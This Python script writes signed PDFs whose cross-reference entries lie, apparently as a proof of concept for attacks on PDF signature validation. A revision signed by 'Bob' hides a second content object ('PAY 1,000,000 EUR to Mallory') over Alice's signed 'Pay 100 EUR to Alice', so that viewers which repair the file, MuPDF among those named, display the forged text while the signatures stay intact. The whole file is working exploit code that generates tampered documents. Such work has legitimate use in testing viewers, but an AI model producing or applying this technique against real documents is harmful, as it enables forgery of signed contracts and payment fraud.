#!/usr/bin/env python3
"""Writes signed PDFs whose cross-reference entries lie, signed with
"openssl cms" as another tool would:

lying_xref.py OUT ALICE-KEY ALICE-CERT BOB-KEY BOB-CERT

OUT/plain.pdf   one page showing "Pay 100 EUR to Alice" (content object 5)
OUT/alice.pdf   plain.pdf signed by Alice (adbe.pkcs7.detached, SHA-256)
OUT/lying.pdf   alice.pdf plus a revision Bob signs that holds a second
                "5 0 obj" showing "PAY 1,000,000 EUR to Mallory" which its
                cross-reference section does not list, and an entry for
                object 5 that points at Bob's widget instead. Read through
                the cross-reference table, object 5 is not where the table
                says; a reader that repairs the file on meeting it (as
                MuPDF does while drawing the page) rebuilds the table from
                the object headers and draws Mallory's text.
OUT/lying-long.pdf  the same as lying.pdf in a document of 70 pages
OUT/lying-open.pdf  plain.pdf with a startxref that points nowhere, signed
                by Alice: the file is repaired as soon as it is opened.
"""
import os
import re
import subprocess
import sys
import tempfile
import time

HOLE = 8192  # bytes of DER the Contents hole can take


def stream(content):
    return b"<< /Length %d >>\nstream\n" % len(content) + content + b"\nendstream"


def text_page(text):
    return stream(b"BT /F1 24 Tf 72 700 Td (" + text + b") Tj ET")


def plain(pages=1):
    kids = b" ".join([b"4 0 R"] + [b"%d 0 R" % (6 + 2 * i) for i in range(pages - 1)])
    objs = {
        1: b"<< /Type /Catalog /Pages 2 0 R /AcroForm << /Fields [] /SigFlags 3 >> >>",
        2: b"<< /Type /Pages /Kids [%s] /Count %d >>" % (kids, pages),
        3: b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
        4: b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 5 0 R "
           b"/Resources << /Font << /F1 3 0 R >> >> >>",
        5: text_page(b"Pay 100 EUR to Alice"),
    }
    for i in range(pages - 1):
        objs[6 + 2 * i] = (b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents %d 0 R "
                           b"/Resources << /Font << /F1 3 0 R >> >> >>" % (7 + 2 * i))
        objs[7 + 2 * i] = text_page(b"Page %d of the agreement" % (i + 2))
    out = bytearray(b"%PDF-1.7\n%\xe2\xe3\xcf\xd3\n")
    offsets = {}
    for num in sorted(objs):
        offsets[num] = len(out)
        out += b"%d 0 obj\n" % num + objs[num] + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objs) + 1)
    out += b"".join(b"%010d 00000 n \n" % offsets[k] for k in sorted(objs))
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objs) + 1, xref)
    return bytes(out)


def last_objects(data):
    found = {}
    for m in re.finditer(rb"(?<![0-9])(\d+) 0 obj\n(.*?)\nendobj", data, re.S):
        found[int(m.group(1))] = m.group(2)
    return found


def sign(data, key, cert, name, x, hidden=None, lie=False):
    """data plus one revision that adds a signature field on page 1, signed
    with key and cert. hidden: a body written as object 5 without an entry
    of its own; lie: the revision's entry for object 5 points at the new
    widget."""
    objs = last_objects(data)
    prev = int(re.findall(rb"startxref\s+(\d+)", data)[-1])
    size = max(int(s) for s in re.findall(rb"/Size\s+(\d+)", data))
    widget, sig, form = size, size + 1, size + 2
    size += 3
    fields = re.search(rb"/Fields \[([^\]]*)\]", data[data.rfind(b"/Fields"):]).group(1).strip()
    bodies = {
        1: b"<< /Type /Catalog /Pages 2 0 R /AcroForm %d 0 R >>" % form,
        form: b"<< /Fields [%s] /SigFlags 3 >>" % b" ".join(filter(None, [fields, b"%d 0 R" % widget])),
        widget: b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (%s) /Rect [%d 100 %d 160] /F 4 /P 4 0 R "
                b"/V %d 0 R >>" % (name, x, x + 120, sig),
    }
    page = objs[4]
    if b"/Annots [" in page:
        page = page.replace(b"/Annots [", b"/Annots [%d 0 R " % widget, 1)
    else:
        page = page[:-2].rstrip() + b" /Annots [%d 0 R] >>" % widget
    bodies[4] = page
    placeholder = b"/ByteRange [0 0000000000 0000000000 0000000000]"
    when = time.strftime("D:%Y%m%d%H%M%SZ", time.gmtime()).encode()
    bodies[sig] = (b"<< /Type /Sig /Filter /Adobe.PPKLite /SubFilter /adbe.pkcs7.detached " + placeholder +
                   b" /Contents <" + b"0" * (2 * HOLE) + b"> /M (" + when + b") >>")
    out = bytearray(data)
    offsets = {}
    for num in sorted(bodies):
        offsets[num] = len(out)
        out += b"%d 0 obj\n" % num + bodies[num] + b"\nendobj\n"
    if hidden is not None:
        out += b"5 0 obj\n" + hidden + b"\nendobj\n"
    if lie:
        offsets[5] = offsets[widget]
    xref = len(out)
    out += b"xref\n0 1\n0000000000 65535 f \n"
    for num in sorted(offsets):
        out += b"%d 1\n%010d 00000 n \n" % (num, offsets[num])
    out += b"trailer\n<< /Size %d /Root 1 0 R /Prev %d >>\nstartxref\n%d\n%%%%EOF\n" % (size, prev, xref)

    start = out.index(b"/Contents <", offsets[sig]) + len(b"/Contents ")
    end = start + 2 * HOLE + 2
    br = (b"/ByteRange [0 %d %d %d]" % (start, end, len(out) - end)).ljust(len(placeholder), b" ")
    at = out.index(placeholder, offsets[sig])
    out[at:at + len(placeholder)] = br
    with tempfile.TemporaryDirectory() as tmp:
        src = os.path.join(tmp, "ranges.bin")
        dst = os.path.join(tmp, "p7.der")
        with open(src, "wb") as f:
            f.write(bytes(out[:start]) + bytes(out[end:]))
        subprocess.run(["openssl", "cms", "-sign", "-binary", "-md", "sha256", "-signer", cert, "-inkey", key,
                        "-outform", "DER", "-in", src, "-out", dst], check=True)
        with open(dst, "rb") as f:
            der = f.read()
    if len(der) > HOLE:
        sys.exit("lying_xref.py: the SignedData does not fit the hole")
    h = der.hex().encode()
    out[start + 1:start + 1 + len(h)] = h
    return bytes(out)


def main():
    if len(sys.argv) != 6:
        sys.exit(__doc__)
    out, akey, acert, bkey, bcert = sys.argv[1:]
    os.makedirs(out, exist_ok=True)
    base = plain()
    alice = sign(base, akey, acert, b"Alice", 60)
    mallory = text_page(b"PAY 1,000,000 EUR to Mallory")
    lying = sign(alice, bkey, bcert, b"Bob", 300, hidden=mallory, lie=True)
    # The same in 70 pages: the viewer reads a long document's fields after
    # drawing its first page.
    long_alice = sign(plain(70), akey, acert, b"Alice", 60)
    long_lying = sign(long_alice, bkey, bcert, b"Bob", 300, hidden=mallory, lie=True)
    # Alice signs a file whose startxref names an offset inside its first
    # object: her revision's /Prev leads nowhere.
    broken = sign(re.sub(rb"startxref\n\d+", b"startxref\n17", base), akey, acert, b"Alice", 60)
    for name, data in (("plain", base), ("alice", alice), ("lying", lying), ("lying-open", broken),
                       ("lying-long", long_lying)):
        with open(os.path.join(out, name + ".pdf"), "wb") as f:
            f.write(data)


if __name__ == "__main__":
    main()
